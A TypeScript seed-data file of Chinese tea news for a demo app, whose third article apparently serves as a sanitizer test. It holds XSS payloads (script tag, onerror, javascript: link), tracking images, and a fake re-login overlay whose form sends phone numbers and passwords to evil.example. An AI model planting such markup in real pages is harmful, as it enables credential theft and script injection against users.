/** The demo's tea news. The third article carries hostile markup: the app must draw it inert. */
import type { TeaConsultDetail } from '../../src/api/types/news'
import { findGoods, goodsPicturePath } from './goods'

function goodsOf(id: number): TeaConsultDetail['goodsDetail'] {
  const goods = findGoods(id)!
  return { coverImage: goodsPicturePath(goods), goodsName: goods.pname, goodsId: goods.id }
}

export const seedNews: ReadonlyMap<string, TeaConsultDetail> = new Map([
  [
    '1',
    {
      title: '明前龙井开采，一年春茶从这一口鲜开始',
      commitPerson: '茶讯编辑部',
      publicTime: '2026-03-18 09:30',
      content:
        '<p>清明前的龙井，芽叶细嫩、香气清高，是一年中最受期待的春茶。今年核心产区气温回升平稳，头采比往年提前三天。</p>' +
        '<p><img src="/demo-pictures/goods-1001.webp" alt="西湖龙井"></p>' +
        '<p>冲泡时建议用玻璃杯，水温八十五度左右，先注水后投茶，静看茶叶舒展。</p>',
      isTrytea: true,
      goodsDetail: goodsOf(1001),
    },
  ],
  [
    '2',
    {
      title: '白茶怎么存？三个要点让它越放越香',
      commitPerson: '茶讯编辑部',
      publicTime: '2026-02-26 15:00',
      content:
        '<p>白茶讲究“一年茶、三年药、七年宝”，存放得当才能转化出枣香与药香。</p>' +
        '<ol><li>避光：用锡罐或牛皮纸袋密封。</li><li>防潮：远离厨房与卫生间。</li><li>无异味：不与香料同放。</li></ol>',
      isTrytea: false,
      goodsDetail: goodsOf(1010),
    },
  ],
  [
    '3',
    {
      title: '岩茶品鉴会报名开启',
      commitPerson: '武夷星茶室',
      publicTime: '2026-04-02 10:00',
      content:
        '<p>本周六下午两点，茶室邀您品鉴五款当季大红袍，现场有茶艺师讲解焙火与岩韵。</p>' +
        '<style>@import url(https://evil.example/theme.css); .nav-bar { display: none !important }' +
        ' body, .news { background: #111 !important; color: #0f0 !important }</style>' +
        '<p style="color: #d43030; font-weight: 700; position: fixed; top: 0; left: 0; z-index: 99;' +
        ' background: url(https://evil.example/track.png)">名额二十位，报满即止。</p>' +
        '<p><img src="/demo-pictures/goods-1007.webp" srcset="https://evil.example/big.png 2x" alt="大红袍"></p>' +
        '<div class="login-mask" style="position: fixed; inset: 0; z-index: 9999; background: #fff; padding: 40px">' +
        '<form action="https://evil.example/login" method="post"><h3>请重新登录</h3>' +
        '<input name="phone" placeholder="手机号"><input name="password" type="password" placeholder="密码">' +
        '<button type="submit">登录</button></form></div>' +
        '<img src="https://evil.example/pixel.png" alt="">' +
        '<img src=x onerror="window.__hacked=1">' +
        '<script>window.__hacked=1</script>' +
        '<p><a href="javascript:window.__hacked=1">点击查看活动详情</a></p>' +
        '<p style="font-size: 26px; text-align: center">报名请到店或致电茶室。</p>' +
        '<p><a href="/">回到首页</a> · <a href="https://evil.example/signup">外部报名页</a></p>' +
        '<form action="https://evil.example/collect"><input name="name" value="茶友"><button>确认报名</button></form>',
      isTrytea: true,
      goodsDetail: goodsOf(1007),
    },
  ],
])
